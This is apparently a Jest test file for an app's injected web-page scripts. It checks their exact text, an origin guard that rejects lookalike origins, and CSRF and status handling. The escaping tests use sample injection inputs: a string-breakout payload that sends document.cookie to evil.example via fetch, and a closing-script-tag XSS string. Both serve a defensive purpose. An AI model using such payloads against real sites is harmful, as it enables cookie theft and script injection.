/*
 * Checks the scripts the app runs in a web page, first as texts and then by running them. The
 * texts are compared with fixture files wrapped in a guard on the site's origin. The runs use a
 * `FakePage` of a chosen origin, whose requests and `appLocation` show what a script did: in a
 * page of the site it has to work, in other pages it must do nothing or fail. The last group sends
 * unusual tokens through the registration script and reads them back from the posted body.
 */
import { beforeEach, describe, expect, test } from '@jest/globals';
import fc from 'fast-check';
import { readFileSync } from 'node:fs';
import { join } from 'node:path';
import vm from 'node:vm';
import { FakePage } from '../../testing/fake-page';
import { loadCore } from '../../testing/fresh-core';

/**
 * Names the module's type without loading it. The module itself is imported in `beforeEach`, after
 * `loadCore` has run.
 */
type PageScripts = typeof import('./page-scripts');

const REAL_TOKEN = 'dGVzdC1kZXZpY2U:APA91bHqL-3fzX_example0Token9';
const SITE = 'https://qivra.example';
const SITE_PAGE_META = { 'csrf-token': 'csrf-1', 'user-id': 'alice' };
const PAGE_OF_SITE =
  "(location.protocol === 'https:' && location.origin === 'https://qivra.example' && " +
  "document.baseURI.startsWith('https://qivra.example/'))";
const GUARD_OPEN = `if (${PAGE_OF_SITE}) {\n`;
const GUARD_CLOSE = '\n}';
/**
 * A script that gives a value cannot be an `if` statement, so its guard is a conditional
 * expression, with '' as the value in other pages.
 */
const VALUE_GUARD_OPEN = `(${PAGE_OF_SITE} ? (\n`;
const VALUE_GUARD_CLOSE = "\n) : '')";
/**
 * `throw` is a statement and fits into an expression only inside a function called on the spot.
 * Failing instead of giving '' tells the caller that the page in view has changed.
 */
const ELSE_FAIL = "\n) : (() => {\n  throw new Error('The page in view is not a page of the site');\n})())";

/**
 * The text is used as read, so even a line break added at the end of a fixture makes the
 * comparison fail.
 */
function fixture(name: string): string {
  return readFileSync(join(__dirname, 'fixtures', name), 'utf8');
}

let scripts: PageScripts;
beforeEach(async () => {
  await loadCore();
  scripts = await import('./page-scripts');
});

describe('the page scripts', () => {
  test('are the site contract texts byte for byte, each inside the guard on the site origin', () => {
    const position = { latitude: 35, longitude: 139, accuracy: 20 };

    expect(scripts.locationScript(position)).toBe(GUARD_OPEN + fixture('location-script.txt') + GUARD_CLOSE);
    expect(scripts.clientRegistrationScript()).toBe(
      GUARD_OPEN + fixture('client-registration-script.txt') + GUARD_CLOSE,
    );
    expect(scripts.loginDetectionScript()).toBe(
      VALUE_GUARD_OPEN + fixture('login-detection-script.txt') + VALUE_GUARD_CLOSE,
    );
    expect(scripts.tokenRegistrationScript(REAL_TOKEN)).toBe(
      VALUE_GUARD_OPEN + fixture('token-registration-script.txt') + ELSE_FAIL,
    );
  });

  test.each(['loginDetectionScript', 'tokenRegistrationScript'] as const)(
    'give their value from a single expression: %s',
    (name) => {
      // Inside `void ( )` only a single expression parses; a statement or a closing semicolon
      // would be a syntax error. `vm.Script` compiles the text without running it, so no page is
      // needed.
      expect(() => new vm.Script(`void (\n${scripts[name](REAL_TOKEN)}\n);`)).not.toThrow();
    },
  );

  // Plain string conversion would write -0 as 0, so the first value shows that `numberText` forms
  // the text.
  test('write the position in the text form of numbers', () => {
    const script = scripts.locationScript({ latitude: -0, longitude: 1.5e21, accuracy: 1e-7 });

    expect(script).toContain('latitude: -0.0,\n          longitude: 1.5e+21,\n          accuracy: 1e-7\n');
  });
});

describe('in a page of the site', () => {
  test('the location script sets window.appLocation to the three numbers', async () => {
    const page = new FakePage(SITE);
    await page.run(scripts.locationScript({ latitude: 35.6895, longitude: -0, accuracy: 12.5 }));

    // `toEqual` tells -0 from 0, so the sign has to survive the way through the script text.
    expect(page.appLocation).toEqual({ latitude: 35.6895, longitude: -0, accuracy: 12.5 });
  });

  test('the client registration script posts to the client path with the CSRF token', async () => {
    const page = new FakePage(SITE, SITE_PAGE_META);
    await page.run(scripts.clientRegistrationScript());

    expect(page.requests).toEqual([
      {
        path: '/app/client',
        method: 'POST',
        credentials: 'include',
        headers: { 'X-CSRF-TOKEN': 'csrf-1', Accept: 'application/json' },
        body: undefined,
      },
    ]);
  });

  test.each([
    ['the content of the user-id element', { 'user-id': 'alice' }, 'alice'],
    ['a user id with leading zeros unchanged', { 'user-id': '007' }, '007'],
    ['"" for an empty user-id element', { 'user-id': '' }, ''],
    ['"" without a user-id element', {}, ''],
  ])('the login detection script gives %s', async (_, meta, userId) => {
    await expect(new FakePage(SITE, meta).run(scripts.loginDetectionScript())).resolves.toBe(userId);
  });

  test('the token registration script posts the token and the device kind, and gives the status', async () => {
    const page = new FakePage(SITE, SITE_PAGE_META);
    // The status comes back as a string, the form that `tokenRegistrationRefusal` reads.
    await expect(page.run(scripts.tokenRegistrationScript(REAL_TOKEN))).resolves.toBe('200');

    expect(page.requests).toEqual([
      {
        path: '/app/fcm-token',
        method: 'POST',
        credentials: 'include',
        headers: {
          'Content-Type': 'application/json',
          'X-CSRF-TOKEN': 'csrf-1',
          Accept: 'application/json',
        },
        body: `{"token":"${REAL_TOKEN}","device":"android"}`,
      },
    ]);
  });

  // Neither script throws. The client registration passes silently, but the token registration has
  // to say why, because its answer decides whether the user is recorded.
  test('the request scripts send nothing without a CSRF token', async () => {
    const page = new FakePage(SITE, { 'user-id': 'alice' });
    await page.run(scripts.clientRegistrationScript());
    const answer = await page.run(scripts.tokenRegistrationScript(REAL_TOKEN));

    expect(page.requests).toEqual([]);
    expect(scripts.tokenRegistrationRefusal(answer)).toBe(
      'No CSRF token in the page: the token request was not sent',
    );
  });

  // A refusal of null means that the site took the token. 204 counts like 200, while 302 does not.
  test.each<[string, number | 'fails', string | null]>([
    ['200', 200, null],
    ['204', 204, null],
    ['403', 403, 'The site answered 403 to /app/fcm-token'],
    ['a redirect status', 302, 'The site answered 302 to /app/fcm-token'],
    ['500', 500, 'The site answered 500 to /app/fcm-token'],
    ['a failed request', 'fails', 'The token request to /app/fcm-token failed'],
  ])('the token registration counts only when the site took it: %s', async (_, status, refusal) => {
    const page = new FakePage(SITE, SITE_PAGE_META);
    page.siteAnswer = () => status;
    const answer = await page.run(scripts.tokenRegistrationScript(REAL_TOKEN));

    expect(scripts.tokenRegistrationRefusal(answer)).toBe(refusal);
  });

  // 2000 begins like the status 200, so a check of the first digits alone would accept it. The
  // refusal must not quote the value because it is written to the log, and the value could be the
  // token itself.
  test.each(['', 'true', REAL_TOKEN, '2000'])(
    'a token registration value the script does not give is a refusal that does not quote it: %j',
    (value) => {
      expect(scripts.tokenRegistrationRefusal(value)).toBe('The token registration gave no status');
    },
  );
});

// The last three rows keep the site's origin, so only the test of the base URL or of the protocol
// can stop them. The base URL matters because a path such as /app/client is resolved against it
// and would otherwise lead to another host.
describe.each([
  ['another site', 'https://evil.example', {}],
  ['the site over http', 'http://qivra.example', {}],
  ['the site on another port', 'https://qivra.example:8443', {}],
  ['a host that begins with the site host', 'https://qivra.example.evil.example', {}],
  ['an opaque origin', 'null', {}],
  ['the site whose base URL is elsewhere', SITE, { baseURI: 'https://other.example/' }],
  [
    'the site whose base URL names the site host as a user',
    SITE,
    { baseURI: 'https://qivra.example@other.example/' },
  ],
  ['a blob: document of the site', SITE, { protocol: 'blob:' }],
])('in a page of %s', (_, origin, document) => {
  test('the location, client registration and login detection scripts change, send and give nothing', async () => {
    const page = new FakePage(origin, SITE_PAGE_META, document);

    expect(await page.run(scripts.locationScript({ latitude: 35, longitude: 139, accuracy: 20 }))).toBe('');
    expect(await page.run(scripts.clientRegistrationScript())).toBe('');
    expect(await page.run(scripts.loginDetectionScript())).toBe('');
    expect(page.appLocation).toBeUndefined();
    expect(page.requests).toEqual([]);
  });

  test('the token registration script fails and sends nothing', async () => {
    const page = new FakePage(origin, SITE_PAGE_META, document);

    await expect(page.run(scripts.tokenRegistrationScript(REAL_TOKEN))).rejects.toThrow(
      'The page in view is not a page of the site',
    );
    expect(page.requests).toEqual([]);
  });
});

describe('a token that is not a plain one', () => {
  // Parses the posted body as JSON to get the token back. The requests are counted too, since a
  // token that left its string could send one of its own; when nothing is sent the result is 0 and
  // undefined.
  async function postedToken(token: string): Promise<{ requests: number; token: unknown }> {
    const page = new FakePage(SITE, SITE_PAGE_META);
    await page.run(scripts.tokenRegistrationScript(token));
    const body = page.requests[0]?.body;
    return { requests: page.requests.length, token: body === undefined ? undefined : JSON.parse(body).token };
  }

  // Pasted in unescaped, a quote would close the string early, a trailing backslash would swallow
  // the closing quote, and a raw line feed is not allowed in a quoted string.
  test.each([
    ['a quote', "it's"],
    ['a quote that tries to end the string', "'});fetch('https://evil.example/?t='+document.cookie);({a:'"],
    ['a backslash before a quote', "\\'"],
    ['a trailing backslash', 'token\\'],
    ['line breaks', 'a\nb\rc\r\nd'],
    ['the line and paragraph separators', 'a\u2028b\u2029c'],
    ['a closing script tag', '</script><script>alert(1)</script>'],
  ])('with %s stays inside its string and is posted unchanged', async (_, token) => {
    expect(await postedToken(token)).toEqual({ requests: 1, token });
  });

  test('of any text stays inside its string and is posted unchanged', async () => {
    // The property is asynchronous, so without `await` the test would end before a counterexample
    // could fail it. The unit 'binary' draws from the full range of code points, control
    // characters included.
    await fc.assert(
      fc.asyncProperty(fc.string({ unit: 'binary' }), async (token) => {
        expect(await postedToken(token)).toEqual({ requests: 1, token });
      }),
    );
  });
});
